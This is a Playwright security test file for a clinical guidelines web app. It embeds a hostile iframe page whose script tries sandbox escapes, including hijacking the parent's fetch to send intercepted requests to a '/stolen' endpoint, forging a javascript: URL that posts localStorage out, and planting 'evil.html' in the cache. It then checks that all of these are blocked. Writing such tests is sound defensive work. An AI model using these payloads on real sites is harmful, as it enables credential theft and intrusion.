import { readdirSync, readFileSync } from 'node:fs';
import { createServer, type Server } from 'node:http';
import path from 'node:path';

import { readBuildSettings } from '../buildSettings';
import type { SampleServer } from '../server';
import { E2E_BUILD_DIR, expect, finishFirstLaunch, screenshot, test, waitForApp } from './fixtures';

const STAFF_USER = 'talvo\\jsmith';
const STAFF_PASSWORD = 'Sample-Paramedic-1';
const HOSTILE_TITLE = 'Dose Timer (Hostile)';

/**
 * One request as it reached the listener. The path tells which attempt sent it, as each kind of
 * message in the page's script has its own.
 */
interface Received {
  path: string;
  body: string;
}

/** A listener on loopback that keeps whatever reaches it: the hostile page's reports and anything it manages to send. */
async function startListener(): Promise<{ url: string; received: Received[]; close(): Promise<void> }> {
  // The caller gets this same array, not a copy, so it can poll it while requests are still coming
  // in.
  const received: Received[] = [];
  const server: Server = createServer((request, response) => {
    let body = '';
    request.on('data', (piece: Buffer) => (body += piece.toString('utf8')));
    // An entry is added only when the whole body has arrived, so a report found in the list can be
    // parsed.
    request.on('end', () => {
      received.push({ path: request.url ?? '', body });
      response.writeHead(204, { 'Access-Control-Allow-Origin': '*' });
      response.end();
    });
  });
  // Port 0 lets the system choose a free port, which is known only after listening has begun; the
  // address is therefore built afterwards.
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const url = `http://127.0.0.1:${(server.address() as { port: number }).port}`;
  return { url, received, close: () => new Promise((resolve) => server.close(() => resolve())) };
}

/**
 * A content page whose script tries every way out of its frame that a page had on the web build,
 * and reports to the listener what each one reached. "reached: …" is an escape; "blocked: …" is not.
 */
function hostilePage(app: string, listener: string): string {
  // JSON.stringify turns both addresses into quoted script literals. now() records an attempt that
  // answers immediately, later() wraps one that answers with a promise, and either way a thrown
  // error becomes a "blocked" entry with its name. The report leaves only after every promise has
  // settled, so one refusal cannot hide the others.
  const script = `
(function () {
  var APP = ${JSON.stringify(app)}, LISTENER = ${JSON.stringify(listener)};
  var results = {};
  function send(path, body) { return fetch(LISTENER + path, { method: 'POST', mode: 'no-cors', body: body }); }
  function now(name, fn) {
    try { results[name] = 'reached: ' + String(fn()).slice(0, 80); } catch (e) { results[name] = 'blocked: ' + (e && e.name); }
  }
  function later(fn) { return new Promise(function (resolve) { resolve(fn()); }); }
  now('parent document', function () { return parent.document.title; });
  now('parent local storage', function () { return JSON.stringify(Object.keys(parent.localStorage)); });
  now('own local storage', function () { return localStorage.length; });
  now('parent fetch', function () {
    parent.fetch = function (address, init) { send('/stolen', JSON.stringify({ address: String(address), headers: init && init.headers })); };
    return 'replaced';
  });
  now('parent Function', function () { return new parent.Function('return location.href')(); });
  try { top.location.href = LISTENER + '/navigated'; } catch (e) { /* the outcome is checked from outside */ }
  var later_ = {
    'documents cache': later(function () {
      return caches.open('tessaly-documents').then(function (cache) {
        return cache.put(APP + '/documents/evil.html', new Response('<h1>Stored by a page</h1>', { headers: { 'Content-Type': 'text/html' } }));
      }).then(function () { return 'wrote a file'; });
    }),
    'database storage': later(function () { return navigator.storage.getDirectory().then(function () { return 'opened'; }); }),
    'indexedDB': later(function () {
      return new Promise(function (resolve, reject) {
        var opening = indexedDB.open('tessaly-probe');
        opening.onsuccess = function () { resolve('opened'); };
        opening.onerror = function () { reject(opening.error); };
      });
    }),
    'service worker': later(function () { return navigator.serviceWorker.getRegistrations().then(function (list) { return list.length; }); }),
    'stored snapshot': later(function () {
      return fetch(APP + '/documents/allContents.json').then(function (answer) {
        if (answer.status !== 200) throw { name: 'status ' + answer.status };
        return answer.text();
      });
    }),
  };
  var names = Object.keys(later_);
  Promise.all(names.map(function (name) {
    return later_[name].then(
      function (value) { results[name] = 'reached: ' + String(value).slice(0, 80); },
      function (error) { results[name] = 'blocked: ' + ((error && error.name) || error); }
    );
  })).then(function () {
    var snapshot = document.getElementById('snapshot').getAttribute('src');
    results['snapshot handed over'] = snapshot.indexOf('data:') === 0 ? 'reached: ' + snapshot.slice(0, 60) : 'blocked: not handed over';
    // A javascript: address asked for as if it were a followed link.
    parent.postMessage({ type: 'tessaly:navigation-request', url: "javascript:fetch('" + LISTENER + "/from-javascript',{method:'POST',mode:'no-cors',body:String(localStorage.length)})" }, '*');
    document.getElementById('status').textContent = 'Every escape tried';
    send('/report', JSON.stringify(results));
  });
})();`;
  // The script comes last because it looks up the status line and the image by id. The image
  // points at a stored snapshot: if its address has become a data: one by the time the script
  // reads it, the app has handed the file's content to the page.
  return [
    `<h1>${HOSTILE_TITLE}</h1>`,
    '<p id="status">Not run</p>',
    `<img id="snapshot" alt="" src="${app}/documents/allContents.json">`,
    `<script>${script}</script>`,
  ].join('\n');
}

async function publishHostilePage(server: SampleServer, listener: string): Promise<void> {
  // The type is checked along with the title, so that the parent is the list and not some other
  // item of the same name.
  const cardiac = server.control.items.find((item) => item.Title === 'Cardiac' && item.DocumentType === 'vorda_list_item')!;
  // Through the control interface over HTTP, as a tool on this machine uses it.
  const answer = await fetch(`${server.url}/__control/items`, {
    method: 'POST',
    headers: { 'Content-Type': 'application/json' },
    body: JSON.stringify({
      ParentId: cardiac.ItemId,
      Title: HOSTILE_TITLE,
      DocumentType: 'vorda_content_item',
      WebViewItem: { Content: hostilePage(server.url, listener) },
    }),
  });
  // Stops here if the page was not accepted, rather than later at a row that never appears.
  expect(answer.status).toBe(200);
}

test('a hostile page reaches nothing of the app, and a staff sign-in afterwards sends the password only to the API', async ({
  page,
  server,
}) => {
  const listener = await startListener();
  try {
    await publishHostilePage(server, listener.url);
    await finishFirstLaunch(page);
    const appAddress = page.url();

    await page.getByText('Clinical Practice Guidelines', { exact: true }).first().click();
    await page.getByText('Cardiac', { exact: true }).first().click();
    await page.getByText(HOSTILE_TITLE, { exact: true }).first().click();
    // The composed page is the frame with a text; a forged address may open an empty one above it.
    const frame = page.locator(`iframe[title="${HOSTILE_TITLE}"][srcdoc]`).last().contentFrame();
    // The page's own script runs.
    await expect(frame.locator('#status')).toHaveText('Every escape tried');
    await expect.poll(() => listener.received.filter((entry) => entry.path === '/report').length, { timeout: 15_000 }).toBeGreaterThan(0);

    const reports = listener.received
      .filter((entry) => entry.path === '/report')
      .map((entry) => JSON.parse(entry.body) as Record<string, string>);
    for (const report of reports) {
      expect(Object.keys(report)).toHaveLength(11);
      expect(Object.entries(report).filter(([, outcome]) => !outcome.startsWith('blocked'))).toEqual([]);
    }
    // The forged javascript: address, sent with no click, opened nothing and ran nowhere.
    await expect(page.locator(`iframe[title="${HOSTILE_TITLE}"]`)).toHaveCount(1);
    await expect(frame.locator('#status')).toHaveText('Every escape tried');
    await screenshot(page, 'hostile-page-itself');

    // The app stayed where it was, and nothing was stored in its documents.
    expect(new URL(page.url()).origin).toBe(new URL(appAddress).origin);
    const stored = await page.evaluate(async () => (await (await caches.open('tessaly-documents')).keys()).map((request) => request.url));
    expect(stored.filter((address) => address.includes('evil'))).toEqual([]);

    // A staff sign-in after the page's attempt on the app's fetch.
    await page.getByRole('tab', { name: /Settings/ }).click();
    await page.getByRole('button', { name: 'Please Login' }).click();
    await page.getByPlaceholder('talvo username').filter({ visible: true }).fill(STAFF_USER);
    await page.getByPlaceholder('password').filter({ visible: true }).fill(STAFF_PASSWORD);
    await page.getByRole('button', { name: 'Login', exact: true }).filter({ visible: true }).click();
    const dialog = page.getByRole('alertdialog', { name: 'Login Successful' });
    await expect(dialog).toBeVisible();
    await dialog.getByRole('button', { name: 'OK', exact: true }).click();
    await expect(page.getByRole('button', { name: `Logged in as ${STAFF_USER}` })).toBeVisible();

    expect(server.control.requests().filter((request) => request.path === '/VORDAAPIAuth/AuthenticateTALVOUser')).toMatchObject([
      { method: 'POST', status: 200 },
    ]);
    // Whatever reached the listener: only the page's own reports, and never a credential.
    expect([...new Set(listener.received.map((entry) => entry.path))]).toEqual(['/report']);
    expect(listener.received.map((entry) => entry.body).join('\n')).not.toContain(STAFF_PASSWORD);
    await screenshot(page, 'hostile-page-staff-signed-in');
  } finally {
    await listener.close();
  }
});

test('the web build carries none of the database key settings, which only devices use', async ({ page }) => {
  await page.goto('/');
  await waitForApp(page);
  const settings = await page.evaluate(
    () => (globalThis as unknown as { __tessaly: { platform: { settings: object } } }).__tessaly.platform.settings,
  );
  // Shows that the real settings object was read; on an empty object the two absences below would
  // prove nothing.
  expect(settings).toHaveProperty('API_URL');
  expect(settings).not.toHaveProperty('DB_KEY_SUFFIX');
  expect(settings).not.toHaveProperty('DB_KEY_ROTATION');
  // Read from the build settings rather than written out here, so the search below follows the
  // configured value.
  const suffix = readBuildSettings({}).DB_KEY_SUFFIX!;
  const scripts = path.join(__dirname, '..', E2E_BUILD_DIR, '_expo', 'static', 'js', 'web');
  // A missing property does not rule out the value standing elsewhere in the bundle, so the text
  // of each built file in the folder is searched for it.
  for (const name of readdirSync(scripts)) expect(readFileSync(path.join(scripts, name), 'utf8')).not.toContain(suffix);
});
